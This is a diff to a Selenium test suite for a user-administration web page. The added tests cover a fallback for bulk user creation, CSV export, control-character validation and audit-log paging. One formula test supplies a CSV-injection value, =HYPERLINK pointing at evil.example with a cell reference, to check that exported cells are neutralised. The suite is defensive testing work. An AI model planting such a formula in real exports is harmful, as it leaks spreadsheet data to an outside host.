@@ -103,9 +103,9 @@ class PageTestCase(unittest.TestCase):
         self.b.driver.refresh()
         return self.b.wait_visible("#token")
 
-    def sign_in(self, view="#/users"):
+    def sign_in(self, view="#/users", token=None):
         self.open_signed_out()
-        self.b.find("#token").send_keys(self.box.secret, Keys.ENTER)
+        self.b.find("#token").send_keys(token or self.box.secret, Keys.ENTER)
         self.b.wait_text("#users-count", "of")
         if view != "#/users":
             self.go(view)
@@ -126,6 +126,14 @@ class PageTestCase(unittest.TestCase):
         resp = self.service.api("POST", "/api/users/bulk", bulk_body(*users))
         self.assertEqual(resp.status, 200, resp)
         return json.loads(resp.body)["users"]
+
+    def delete_later(self, pattern):
+        """Deletes, once the test is over, the users it made (LIKE pattern):
+        the class's other tests count the users."""
+        def delete():
+            for (name,) in self.box.query("SELECT username FROM users WHERE username LIKE ?", (pattern,)):
+                self.service.api("DELETE", "/api/users/" + name)
+        self.addCleanup(delete)
 
     def api_user(self, username):
         resp = self.service.api("GET", "/api/users/" + username)
@@ -291,11 +299,7 @@ class WebPageTest(PageTestCase):
         copied = self.b.driver.execute_async_script(
             "navigator.clipboard.readText().then(arguments[0], e => arguments[0]('failed: ' + e))")
         self.assertEqual(dict(list(csv.reader(io.StringIO(copied)))[1:]), passwords)
-        self.b.find("#add-download").click()
-        saved = os.path.join(self.b.downloads, "new-users.csv")
-        self.b.wait(lambda: os.path.exists(saved) and os.path.getsize(saved) > 0, what="the download")
-        with open(saved, newline="") as f:
-            downloaded = list(csv.DictReader(f))
+        downloaded = self.download_csv()
         self.assertEqual({r["username"]: r["placeholder_password"] for r in downloaded}, passwords)
 
         # The passwords are in no address and no storage, and gone once the view is left.
@@ -309,6 +313,93 @@ class WebPageTest(PageTestCase):
         page = self.b.script("return document.body.innerText + document.body.innerHTML")
         self.assertFalse([p for p in passwords.values() if p in page])
         self.assertFalse(self.b.find("#add-results").is_displayed())
+
+    def test_a_creation_falls_back_to_plain_requests_when_no_job_can_start(self):
+        created = self.box.run("token", "create", "page-jobs")
+        self.assertEqual(created.returncode, 0, created)
+        token = created.stdout.strip()
+        self.delete_later("jobfill-%")
+        self.delete_later("fallback-%")
+        # Every place this token has for jobs taken by results nobody read.
+        accepted = 0
+        while accepted < 16:
+            resp = self.service.request("POST", "/api/users/bulk", token=token,
+                                        headers={"Prefer": "respond-async"}, body=bulk_body(
+                                            {"username": f"jobfill-{accepted}", "display_name": "J",
+                                             "email": f"jobfill{accepted}@example.org"}))
+            self.assertIn(resp.status, (202, 503), resp)
+            if resp.status == 503:  # four still running
+                time.sleep(0.05)
+            accepted += resp.status == 202
+        refused = self.service.request("POST", "/api/users/bulk", token=token,
+                                       headers={"Prefer": "respond-async"}, body=bulk_body(
+                                           {"username": "jobfill-x", "display_name": "J",
+                                            "email": "jobfillx@example.org"}))
+        self.assertEqual((refused.status, refused.header("Retry-After")), (503, "60"), refused)
+
+        self.sign_in("#/add", token=token)
+        self.b.wait_visible("#add-csv-text")
+        rows = [f"fallback-{i},Fallback {i},fallback{i}@example.org," for i in range(12)]
+        self.b.script("document.getElementById('add-csv-text').value = arguments[0]", "\n".join(rows))
+        self.b.find("#add-csv button[type=submit]").click()
+        self.b.wait_text("#add-preview-summary", "12 of 12 users ready")
+        self.b.find("#add-send").click()
+        self.b.wait_visible("#add-results", timeout=120)
+        self.assertIn("Created 12 of 12 users.", self.b.find("#add-results-summary").text)
+        passwords = [row.find_elements("css selector", "td")[2].text
+                     for row in self.b.find_all("#add-results-rows tr")]
+        self.assertEqual(len(passwords), 12)
+        self.assertTrue(all(len(p) == 16 for p in passwords), passwords)
+        self.assertEqual(len(self.box.query("SELECT 1 FROM users WHERE username LIKE 'fallback-%'")), 12)
+        self.assertEqual(self.box.query("SELECT 1 FROM users WHERE username = 'jobfill-x'"), [])
+
+    def download_csv(self):
+        """The rows of the file "Download CSV" saves, read as a spreadsheet
+        would: it must begin with a UTF-8 byte order mark."""
+        saved = os.path.join(self.b.downloads, "new-users.csv")
+        if os.path.exists(saved):
+            os.remove(saved)  # the browser would save the next one under another name
+        self.b.find("#add-download").click()
+        self.b.wait(lambda: os.path.exists(saved) and os.path.getsize(saved) > 0, what="the download")
+        with open(saved, "rb") as f:
+            data = f.read()
+        os.remove(saved)
+        self.assertTrue(data.startswith(b"\xef\xbb\xbf"), data[:20])
+        return list(csv.DictReader(io.StringIO(data.decode("utf-8-sig"), newline="")))
+
+    def test_downloaded_csv_neutralises_formulas_and_reads_back_exactly(self):
+        names = {
+            "formula-1": '=HYPERLINK("http://evil.example/?p="&D3,"open")',
+            "formula-2": "+SUM(A1:A9)",
+            "formula-3": "-2+3",
+            "formula-4": "@cmd",
+            "formula-5": "Zoë Ünïcode, « quoted »",
+        }
+        self.delete_later("formula-%")
+        text = io.StringIO()
+        writer = csv.writer(text, lineterminator="\n")
+        for username, display_name in names.items():
+            writer.writerow([username, display_name, f"{username}@example.org", ""])
+        self.sign_in("#/add")
+        self.b.wait_visible("#add-csv-text")
+        self.b.script("document.getElementById('add-csv-text').value = arguments[0]", text.getvalue())
+        self.b.find("#add-csv button[type=submit]").click()
+        self.b.wait_text("#add-preview-summary", "5 of 5 users ready")
+        self.b.find("#add-send").click()
+        self.b.wait_visible("#add-results", timeout=120)
+        passwords = {row.find_elements("css selector", "td")[0].text:
+                     row.find_elements("css selector", "td")[2].text
+                     for row in self.b.find_all("#add-results-rows tr")}
+        self.assertEqual(sorted(passwords), sorted(names))
+
+        rows = {r["username"]: r for r in self.download_csv()}
+        self.assertEqual(sorted(rows), sorted(names))
+        for username, display_name in names.items():
+            shown = "'" + display_name if display_name[0] in "=+-@" else display_name
+            self.assertEqual(rows[username]["display_name"], shown)
+            # every password reads back exactly: none begins like a formula
+            self.assertEqual(rows[username]["placeholder_password"], passwords[username])
+            self.assertNotIn(passwords[username][0], "=+-@")
 
     def test_a_csv_file_is_read_into_the_preview(self):
         path = self.box.write("upload.csv", 'fileuser1,File User,file1@example.org,dev\r\n'
@@ -347,6 +438,10 @@ class WebPageTest(PageTestCase):
               for n, e in (("a", "a b@x.org"), ("b", "<b@x.org>"), ("c", "c@x.org>NOTIFY=x"), ("d", "d@@x.org"))]),
             ('a,A,a@x.org,"g]"\n', [["a", "A", "a@x.org", ["g]"],
                                     ['group \u201cg]\u201d may not hold , " [ ] or control characters']]]),
+            # the server's rule: no control character, C1 included
+            ('a,A,a@x.org,g\u0085x;t\tb\n', [["a", "A", "a@x.org", ["g\u0085x", "t\tb"],
+                                               ['group \u201cg\u0085x\u201d may not hold , " [ ] or control characters',
+                                                'group \u201ct\tb\u201d may not hold , " [ ] or control characters']]]),
         ]
         self.sign_in()
         for text, expected in cases:
@@ -355,6 +450,20 @@ class WebPageTest(PageTestCase):
                 import('./js/csv.js').then(m => done(m.usersFromCsv(text).map(
                   u => [u.username, u.display_name, u.email, u.groups, u.problems])));""", text)
             self.assertEqual(got, expected, repr(text))
+
+    def test_csv_cells_the_page_writes(self):
+        """The one rule for every CSV cell the page produces, run in the browser."""
+        cases = [("=1+2", "\"'=1+2\""), ("+1", "\"'+1\""), ("-1", "\"'-1\""), ("@x", "\"'@x\""),
+                 ("\tx", "\"'\tx\""), ("\rx", "\"'\rx\""), ("a=b", '"a=b"'), (" =x", '" =x"'),
+                 ('say "hi"', '"say ""hi"""'), ('="x"', '"\'=""x"""'), ("", '""'), (None, '""'),
+                 (42, '"42"'), ("Zoë", '"Zoë"')]
+        self.sign_in()
+        got = self.b.driver.execute_async_script("""
+            const [values, done] = arguments;
+            import('./js/csv.js').then(m => done([values.map(m.csvCell),
+              m.csvFileText([['a', '=b']])]));""", [value for value, _ in cases])
+        self.assertEqual(got[0], [cell for _, cell in cases])
+        self.assertEqual(got[1], '\ufeff"a","\'=b"\r\n')
 
     def test_add_one_user_by_form(self):
         self.sign_in("#/add")
@@ -541,6 +650,24 @@ class WebPageTest(PageTestCase):
         self.b.find("#groups-list h2 a[href='#/users?group=guild']").click()
         self.b.wait(lambda: self.texts("#users-rows a") == ["gm1", "gm2"], what="the group's users")
         self.assertEqual(self.b.find("#users-group").get_attribute("value"), "guild")
+
+    def test_audit_pages_follow_the_servers_link(self):
+        self.need("GET /api/audit")
+        with self.box.db() as conn:
+            conn.executemany("INSERT INTO audit_log (actor, action, username, success, detail) "
+                             "VALUES ('paging', 'delete', ?, 0, 'User not found')",
+                             [(f"paged-{i:03}",) for i in range(60)])
+        users = lambda: [e.text for e in self.b.find_all("#audit-rows td[data-label=User]")]
+        self.sign_in("#/audit")
+        self.b.wait_text("#audit-page", "Entries 1\u201350")
+        self.assertEqual(users()[:2], ["paged-059", "paged-058"])
+        self.assertFalse(self.b.find("#audit-next").get_attribute("disabled"))
+        self.b.find("#audit-next").click()
+        self.b.wait_text("#audit-page", "Entries 51\u2013")
+        self.assertEqual(users()[:2], ["paged-009", "paged-008"])
+        self.b.find("#audit-prev").click()
+        self.b.wait_text("#audit-page", "Entries 1\u201350")
+        self.assertEqual(users()[0], "paged-059")
 
     def test_audit_trail_newest_first(self):
         self.need("GET /api/audit")
